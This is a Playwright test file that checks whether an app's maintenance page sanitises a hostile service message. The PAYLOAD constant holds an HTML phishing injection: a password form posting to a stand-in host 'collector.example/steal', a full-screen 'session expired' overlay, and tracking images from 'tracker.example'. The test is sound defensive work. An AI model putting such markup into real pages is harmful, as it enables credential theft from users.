import { expect, test } from './fixtures';
import { collectViolations } from './securitySteps';

const WEATHER = 'notification/api/v1/publ/weather/message';
const PIXEL =
  'data:image/png;base64,iVBORw0KGgoAAAANSUhEUgAAAAIAAAACCAYAAABytg0kAAAAFklEQVR42mP8z8DwnwEIGBmgAEMAACH3Af9lAMHkAAAAAElFTkSuQmCC';

/** A maintenance message as a hostile service text would send it: a form post, a cover over the app, tracking pictures. */
const PAYLOAD = [
  '<p>Back at <b>6 am</b>.</p>',
  '<form action="https://collector.example/steal" method="post">',
  '<input name="password" type="password" placeholder="Password"><button type="submit">Confirm</button>',
  '</form>',
  '<div data-probe="cover" style="position:fixed;inset:0;z-index:99999;background:#fff;color:#c00">',
  'Your session expired. Enter your password.</div>',
  '<img data-probe="remote" src="https://tracker.example/pixel.gif" srcset="https://tracker.example/p2.gif 2x" alt="remote">',
  `<img data-probe="inline" src="${PIXEL}" alt="inline">`,
].join('');

test('a service text with a form, a screen cover and remote pictures shows on the maintenance page as inert text', async ({
  app,
  page,
}) => {
  const violations = await collectViolations(page);
  const elsewhere: string[] = [];
  page.on('request', (r) => {
    if (/collector\.example|tracker\.example/.test(r.url())) elsewhere.push(r.url());
  });
  await app.open({ locale: 'en-US' });
  await app.scenario({ path: WEATHER, code: 'system_maintenance', message: PAYLOAD });
  await page.evaluate((p) => {
    window.__vantel!.DioManager.getInstance().get(
      p,
      undefined,
      () => undefined,
      () => undefined,
    );
  }, WEATHER);
  const maintenance = page.locator('[data-route="/systemMaintenancePage"]');
  await expect(maintenance).toBeVisible();
  await expect(maintenance.locator('b')).toHaveText('6 am');

  // The form is gone with its controls; its words stay as text.
  await expect(maintenance.locator('form, input, button[type="submit"]')).toHaveCount(0);
  await expect(maintenance.getByRole('textbox')).toHaveCount(0);
  await expect(maintenance.getByRole('button', { name: 'Confirm' })).toHaveCount(0);
  await expect(maintenance.getByText('Confirm')).toBeVisible();

  // The cover is a box in the text, not over the screen: the page's own back button is what a tap meets.
  const cover = maintenance.locator('[data-probe="cover"]');
  await expect(cover).toBeVisible();
  expect(await cover.evaluate((el) => getComputedStyle(el).position)).toBe('static');
  const back = maintenance.getByRole('button', { name: /back|返回/i });
  const box = (await back.boundingBox())!;
  const hit = await page.evaluate(
    ({ x, y }) => document.elementFromPoint(x, y)?.closest('[data-probe="cover"]') !== null,
    { x: box.x + box.width / 2, y: box.y + box.height / 2 },
  );
  expect(hit).toBe(false);

  // A picture from elsewhere loses its addresses; one carried in the text draws.
  const remote = maintenance.locator('[data-probe="remote"]');
  expect(await remote.evaluate((img) => [img.getAttribute('src'), img.getAttribute('srcset')])).toEqual([null, null]);
  await expect
    .poll(() => maintenance.locator('[data-probe="inline"]').evaluate((img: HTMLImageElement) => img.naturalWidth))
    .toBe(2);

  await back.click();
  await expect(maintenance).toHaveCount(0);
  expect(elsewhere).toEqual([]);
  // Nothing even tried to load from elsewhere: the sanitiser removed it before the policy had to.
  expect(violations).toEqual([]);
});
